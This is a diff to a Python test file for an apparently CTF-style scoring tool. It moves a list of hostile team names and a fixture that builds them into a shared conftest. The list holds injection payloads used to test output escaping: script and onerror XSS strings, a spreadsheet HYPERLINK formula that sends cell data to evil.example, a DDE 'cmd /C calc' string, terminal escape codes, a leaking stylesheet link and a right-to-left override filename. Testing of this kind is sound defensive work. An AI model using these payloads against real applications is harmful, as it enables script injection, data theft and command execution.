@@ -14,7 +14,7 @@ import time
 import pytest
 
 from vexmor_event import decoys, derive
-from conftest import REPO, csv_file, key, tool, write  # noqa: F401 (key is a fixture)
+from conftest import HOSTILE, REPO, csv_file, hostile_event, key, tool, write  # noqa: F401 (key is a fixture)
 
 TRICKY = ["Alpha Team", '"Quoted", comma; semi', "Équipe ünïcode 🚀", "L" * 290 + "ñ" * 5, "tab\tinside", "a"]
 
@@ -145,25 +145,6 @@ def test_the_reports_facts_time_order_owners_first_submission_and_rings(tmp_path
     for i in incidents:
         assert f'<tr id="incident-{i["incident"]}">' in page and i["signal"] in page
     assert page.count('<g class="team">') == 5 and "<svg" in page
-
-
-HOSTILE = ["<img src=x onerror=alert(1)>", "</svg><script>alert(2)</script>", "Evil\u202eteam.exe",
-           '=HYPERLINK("http://evil.example/?"&A1,"click")', "Evil\x1b]0;owned\x07\x1b[2J",
-           '<link rel="stylesheet" href="http://127.0.0.1:9/leak.css">', "+cmd|' /C calc'!A0", "Plain"]
-
-
-def hostile_event(tmp_path, key):
-    """A roster of hostile names, each submitting the next one's signal (a
-    ring of them all) and the next one's decoy."""
-    roster = write(tmp_path / "teams.txt", "\n".join(HOSTILE) + "\n")
-    teams = derive.teams_of(key.read_bytes(), b"vexmor{*}", names=HOSTILE)
-    made = decoys.Decoys(key.read_bytes(), b"vexmor{*}", teams, 1)
-    rows = []
-    for n, team in enumerate(teams):
-        following = teams[(n + 1) % len(teams)]
-        rows += [(team.name, following.signal.decode(), f"2025-06-21T10:{n:02d}:00Z"),
-                 (team.name, made.of[following.slot, 1].decode(), f"2025-06-21T11:{n:02d}:00Z")]
-    return roster, csv_file(tmp_path / "s.csv", ["team", "signal", "date"], rows)
 
 
 class Tags(html.parser.HTMLParser):
